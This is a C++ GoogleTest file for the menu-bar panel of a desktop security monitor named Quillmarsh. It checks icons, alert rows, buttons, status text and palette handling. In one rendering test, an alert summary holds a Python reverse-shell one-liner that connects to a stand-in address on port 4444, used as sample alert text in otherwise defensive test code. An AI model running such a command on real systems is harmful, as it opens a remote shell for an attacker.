/*
 * Tests the menu-bar monitor: first the pure helpers that choose the menu-bar icon and an alert
 * row's symbol, tone and time text, then the panel built over a LiveMonitor and an AlertCenter.
 * The fixture points the alert history at a file in a per-test temporary directory before the
 * AlertCenter is built. It also records each action callback the panel fires as a string in calls,
 * so clicks can be checked in order. The panel tests change the AlertCenter or LiveMonitor and
 * read the panel's widgets straight after, without running the event loop, except where a palette
 * change has to be delivered.
 */
#include "Views/Monitor/MenuBarMonitorView.h"

#include "Services/AlertCenter.h"
#include "Services/LiveMonitor.h"
#include "Views/Records/SeverityBadge.h"
#include "Views/Kit/Style.h"
#include "Views/Monitor/AlertRow.h"
#include "Views/Monitor/MenuBarIcon.h"
#include "Views/Monitor/MonitorStatusLine.h"

#include <QApplication>
#include <QFile>
#include <QLabel>
#include <QLocale>
#include <QPushButton>
#include <QSettings>
#include <QTemporaryDir>

#include "support/FakeAlertPlatform.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <map>

namespace {

// Every alert built here has the same raisedAt, so a test that needs an order relies on the order
// of the vector it hands to setAlerts.
MonitorAlert alert(const std::string &rule, int64_t severity, bool acknowledged = false,
                   MonitorAlert::Kind kind = MonitorAlert::Kind::finding)
{
    MonitorAlert a;
    a.id = Uuid::random();
    a.kind = kind;
    a.rule = rule;
    a.severityRaw = severity;
    a.summary = rule + " summary";
    a.raisedAt = 1700000000;
    a.acknowledged = acknowledged;
    return a;
}

TEST(MenuBarIcon, SymbolPerState)
{
    // Any unacknowledged count above zero wins over the state. With zero, Running gives the check
    // mark, Idle and Starting the plain shield, and Failed the crossed shield.
    struct Case {
        LiveMonitor::State state;
        int64_t unacknowledged;
        QString symbol;
    };
    const Case cases[] = {
        {LiveMonitor::Running{}, 1, "exclamationmark.shield.fill"},
        {LiveMonitor::Failed{"x"}, 3, "exclamationmark.shield.fill"},
        {LiveMonitor::Idle{}, 1, "exclamationmark.shield.fill"},
        {LiveMonitor::Running{}, 0, "checkmark.shield.fill"},
        {LiveMonitor::Idle{}, 0, "shield"},
        {LiveMonitor::Starting{}, 0, "shield"},
        {LiveMonitor::Failed{"x"}, 0, "xmark.shield"},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(menuBarIconSymbol(c.state, c.unacknowledged), c.symbol);
        // Every symbol in the table must also resolve to a non-null icon, not just a name.
        EXPECT_FALSE(menuBarIcon(c.state, c.unacknowledged).isNull());
    }
    EXPECT_STREQ(menuBarIconAccessibilityLabel, "Quillmarsh monitor");
}

TEST(AlertRowIcon, MonitorAlertsAndSeverities)
{
    struct Case {
        MonitorAlert alert;
        QString symbol;
        Style::Tone tone;
    };
    // A monitor-kind alert takes the bolt symbol and the secondary text role even at severity 4.
    // Finding severities 0 to 4 map to info through critical, and the out-of-range 9 falls back to
    // high's symbol and tone.
    const Case cases[] = {
        // A finding alert wears its grade's colour, whose value the style's own table test holds.
        {alert("capture", 4, false, MonitorAlert::Kind::monitor), "bolt.horizontal.circle", Style::Role::secondaryText},
        {alert("i", 0), "info.circle", severityStyle(Severity::info).tone},
        {alert("l", 1), "exclamationmark.circle", severityStyle(Severity::low).tone},
        {alert("m", 2), "exclamationmark.triangle", severityStyle(Severity::medium).tone},
        {alert("h", 3), "exclamationmark.triangle.fill", severityStyle(Severity::high).tone},
        {alert("c", 4), "flame.fill", severityStyle(Severity::critical).tone},
        {alert("odd", 9), "exclamationmark.triangle.fill", severityStyle(Severity::high).tone},
    };
    for (const Case &c : cases) {
        const AlertIcon icon = alertIcon(c.alert);
        EXPECT_EQ(icon.symbol, c.symbol) << c.alert.rule;
        EXPECT_EQ(icon.tone, c.tone) << c.alert.rule;
    }
    // alertRowTime formats through the default QLocale, so the locale is fixed first. 1700000000
    // is 80000 seconds, 22:13:20, into its UTC day, which the expected texts show. The flag picks
    // time alone or month and day plus time.
    QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
    EXPECT_EQ(alertRowTime(1700000000, true), "10:13 PM");
    EXPECT_EQ(alertRowTime(1700000000, false), "Nov 14, 10:13 PM");

    // An unacknowledged row carries the dot and a semibold rule label. The acknowledged one drops
    // the dot and uses the plain callout weight.
    const AlertRow fresh(alert("Brute force", 3), true);
    EXPECT_TRUE(fresh.hasDot());
    EXPECT_EQ(fresh.ruleLabel()->font().weight(), Style::semibold(Style::callout()).weight());
    const AlertRow seen(alert("Brute force", 3, true), true);
    EXPECT_FALSE(seen.hasDot());
    EXPECT_EQ(seen.ruleLabel()->font().weight(), Style::callout().weight());
}

// FakeAlertPlatform supplies platform(), which the AlertCenter is built on in SetUp.
class MenuBarMonitorTest : public ::testing::Test, public FakeAlertPlatform {
protected:
    void SetUp() override
    {
        QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
        ASSERT_TRUE(dir.isValid());
        // The variable is set before the AlertCenter is constructed, pointing alerts.json into
        // this test's own temporary directory.
        qputenv("QUILLMARSH_ALERTS_PATH", QFile::encodeName(dir.path() + "/alerts.json"));
        alerts = std::make_unique<AlertCenter>(platform());
    }

    // Each action appends a label to calls. showMainWindow also captures the AlertCenter's
    // selected alert id at the moment it runs, so a test can prove the selection was made before
    // the window was asked to show.
    MenuBarMonitorView &makePanel()
    {
        MenuBarMonitorView::Actions actions;
        actions.openApplication = [this] { calls << "open"; };
        actions.showMainWindow = [this](Screen screen) {
            calls << (screen == Screen::monitor ? "show monitor" : "show other");
            selectedWhenShown = alerts->selectedAlertID();
        };
        actions.quit = [this] { calls << "quit"; };
        panel = std::make_unique<MenuBarMonitorView>(&live, alerts.get(), actions);
        return *panel;
    }

    QStringList rowRules() const
    {
        QStringList rules;
        // Reads the rule text of the AlertRow inside each button, in the panel's order, and
        // expects every button to hold one.
        for (QPushButton *button : panel->alertButtons()) rules << button->findChild<AlertRow *>()->ruleLabel()->text();
        return rules;
    }

    // Members are destroyed in reverse order, so the panel, declared last, goes before the live
    // monitor and AlertCenter it was given pointers to, and the directory outlives the
    // AlertCenter.
    QTemporaryDir dir;
    std::unique_ptr<AlertCenter> alerts;
    LiveMonitor live;
    QStringList calls;
    std::optional<Uuid> selectedWhenShown;
    std::unique_ptr<MenuBarMonitorView> panel;
};

TEST_F(MenuBarMonitorTest, RecentAlertsNewestSixAndAcknowledgeAll)
{
    MenuBarMonitorView &p = makePanel();
    EXPECT_FALSE(p.noAlertsLabel()->isHidden());
    EXPECT_TRUE(p.alertButtons().empty());

    std::vector<MonitorAlert> history;
    // Builds seven alerts, "rule 7" first as the newest. The panel keeps only the first six, so
    // "rule 1" is dropped.
    for (int i = 7; i >= 1; --i) history.push_back(alert("rule " + std::to_string(i), 3));
    alerts->setAlerts(history);
    EXPECT_TRUE(p.noAlertsLabel()->isHidden());
    EXPECT_EQ(rowRules(), (QStringList{"rule 7", "rule 6", "rule 5", "rule 4", "rule 3", "rule 2"}));
    EXPECT_FALSE(p.acknowledgeAllButton()->isHidden());
    // Acknowledging all hides the button once the count reaches zero, but the six rows remain.
    p.acknowledgeAllButton()->click();
    EXPECT_EQ(alerts->unacknowledgedCount(), 0);
    EXPECT_TRUE(p.acknowledgeAllButton()->isHidden());
    EXPECT_EQ(p.alertButtons().size(), 6u); // the rows stay, without dots
    EXPECT_FALSE(p.alertButtons()[0]->findChild<AlertRow *>()->hasDot());
    // With the monitor Idle and nothing unacknowledged, the menu-bar symbol falls back to the
    // plain shield.
    EXPECT_EQ(menuBarIconSymbol(live.state(), alerts->unacknowledgedCount()), "shield");
}

TEST_F(MenuBarMonitorTest, RowClickSelectsTheAlertAndShowsTheMonitorWithoutAcknowledging)
{
    // The history is set before the panel exists, so the rows come from construction rather than a
    // later update.
    std::vector<MonitorAlert> history = {alert("Newest", 4), alert("Older", 3)};
    alerts->setAlerts(history);
    MenuBarMonitorView &p = makePanel();
    // Clicking the second row asks for the monitor screen with that alert already selected, yet
    // leaves it unacknowledged.
    p.alertButtons()[1]->click();
    EXPECT_EQ(calls, QStringList{"show monitor"});
    EXPECT_EQ(selectedWhenShown, history[1].id);
    EXPECT_FALSE(alerts->alerts()[1].acknowledged);
}

TEST_F(MenuBarMonitorTest, BottomRowActions)
{
    MenuBarMonitorView &p = makePanel();
    p.openButton()->click();
    p.settingsButton()->click();
    p.quitButton()->click();
    // Settings reuses showMainWindow with the monitor screen, so it records the same label as a
    // row click.
    EXPECT_EQ(calls, (QStringList{"open", "show monitor", "quit"}));
    EXPECT_EQ(p.openButton()->text(), "Open Quillmarsh");
    EXPECT_EQ(p.settingsButton()->text(), "Settings…");
    EXPECT_EQ(p.quitButton()->text(), "Quit");
}

TEST_F(MenuBarMonitorTest, CaptureButtonStatusAndSeverityPerState)
{
    MenuBarMonitorView &p = makePanel();
    EXPECT_EQ(p.captureButton()->text(), "Start Monitoring");
    EXPECT_EQ(p.captureButton()->property("symbol").toString(), "play.fill");
    EXPECT_EQ(p.statusLine()->text(), "Not monitoring");
    EXPECT_EQ(p.statusLine()->dotColor(), Style::gray());
    EXPECT_EQ(p.severityLabel()->text(), "Alerts: High+");

    // In Starting the button already offers Stop but stays disabled until the monitor reaches
    // Running.
    live.setState(LiveMonitor::Starting{});
    EXPECT_EQ(p.captureButton()->text(), "Stop Monitoring");
    EXPECT_FALSE(p.captureButton()->isEnabled());
    EXPECT_EQ(p.statusLine()->text(), "Waiting for administrator authorisation…");
    EXPECT_EQ(p.statusLine()->dotColor(), Style::yellow());

    live.setState(LiveMonitor::Running{});
    EXPECT_TRUE(p.captureButton()->isEnabled());
    EXPECT_EQ(p.statusLine()->dotColor(), Style::green());
    // The click stops a running monitor synchronously: the state is Idle on the next line.
    p.captureButton()->click();
    EXPECT_TRUE(std::holds_alternative<LiveMonitor::Idle>(live.state()));

    live.setState(LiveMonitor::Failed{"Not authorized"});
    EXPECT_EQ(p.captureButton()->text(), "Start Monitoring");
    EXPECT_EQ(p.statusLine()->text(), "Not authorized");
    EXPECT_EQ(p.statusLine()->dotColor(), Style::red());

    // Only a critical minimum gets its own label; high and every lower minimum read "High+".
    for (const auto &[minimum, text] :
         {std::pair{Severity::critical, "Alerts: Critical"}, std::pair{Severity::high, "Alerts: High+"},
          std::pair{Severity::medium, "Alerts: High+"}, std::pair{Severity::info, "Alerts: High+"}}) {
        alerts->setMinimumSeverity(minimum);
        EXPECT_EQ(p.severityLabel()->text(), text);
    }
}

// A desktop switching to dark under the open panel: the start button's fill, the rows' hover and
// their unacknowledged dots take the new accent at once, and the old one again on the way back.
TEST_F(MenuBarMonitorTest, TheOpenPanelFollowsAPaletteSwitch)
{
    alerts->setAlerts({alert("Log erasure", 3)});
    MenuBarMonitorView &p = makePanel();
    p.show();
    // The opening palette is kept so the loop below can switch to dark and back, checking both
    // directions.
    const QPalette opened = QApplication::palette();
    QPalette dark = opened;
    dark.setColor(QPalette::Window, QColor(45, 45, 48));
    dark.setColor(QPalette::Base, QColor(30, 30, 32));
    dark.setColor(QPalette::Highlight, QColor(10, 132, 255));
    // If both palettes shared a highlight colour, the checks below could not tell a switch from no
    // switch.
    ASSERT_NE(opened.color(QPalette::Highlight), dark.color(QPalette::Highlight));
    // Finds the dot label by its object name and counts only fully opaque pixels by colour,
    // ignoring partly transparent edge pixels. It returns the most frequent colour, or an invalid
    // colour when there is no dot, which then fails the comparison.
    const auto dotInk = [&] {
        const auto *dot = p.alertButtons()[0]->findChild<QLabel *>(QStringLiteral("unacknowledgedDot"));
        const QImage image = dot ? dot->pixmap().toImage() : QImage();
        std::map<QRgb, int> counts;
        for (int y = 0; y < image.height(); ++y)
            for (int x = 0; x < image.width(); ++x)
                if (image.pixelColor(x, y).alpha() == 255) ++counts[image.pixel(x, y) | 0xff000000];
        return counts.empty() ? QColor() : QColor(std::max_element(counts.begin(), counts.end(), [](auto a, auto b) {
                                                      return a.second < b.second;
                                                  })->first);
    };
    for (const QPalette &palette : {dark, opened}) {
        QApplication::setPalette(palette);
        // Delivers the palette-change events so the widgets rebuild their style sheets before they
        // are read.
        QCoreApplication::processEvents();
        const QColor accent = palette.color(QPalette::Highlight);
        SCOPED_TRACE(accent.name().toStdString());
        // The capture button's sheet must hold the accent's fill-under-white colour. The row's
        // hover must hold the accent at 12% opacity, written in #AARRGGBB form.
        EXPECT_TRUE(p.captureButton()->styleSheet().contains(Style::fillUnderWhite(accent).name()));
        EXPECT_TRUE(p.alertButtons()[0]->styleSheet().contains(Style::withOpacity(accent, 0.12).name(QColor::HexArgb)));
        EXPECT_EQ(dotInk().rgb(), accent.rgb());
    }
}

// For looking at: QUILLMARSH_GRAB_DIR=<folder> keeps the panel with alerts while running.
TEST_F(MenuBarMonitorTest, RendersThePanel)
{
    // Three alerts, the last an acknowledged monitor alert, with the newest given a long
    // command-line summary, so the grab shows a populated panel.
    std::vector<MonitorAlert> history = {alert("Reverse shell pattern", 4), alert("Log erasure", 3),
                                         alert("Capture ended", 3, true, MonitorAlert::Kind::monitor)};
    history[0].summary = "python3 -c import socket,os,pty;s=socket.socket();s.connect((\"198.51.100.23\",4444))";
    alerts->setAlerts(history);
    live.setState(LiveMonitor::Running{});
    MenuBarMonitorView &p = makePanel();
    p.adjustSize();
    const QImage image = p.grab().toImage();
    // After adjustSize the grab must be exactly panelWidth wide, whatever the row contents.
    EXPECT_EQ(image.width(), MenuBarMonitorView::panelWidth);
    // The image is written only when the environment names a folder.
    if (const QByteArray folder = qgetenv("QUILLMARSH_GRAB_DIR"); !folder.isEmpty())
        image.save(QString::fromLocal8Bit(folder) + "/menu-bar-panel.png");
    live.setState(LiveMonitor::Idle{});
}

} // namespace
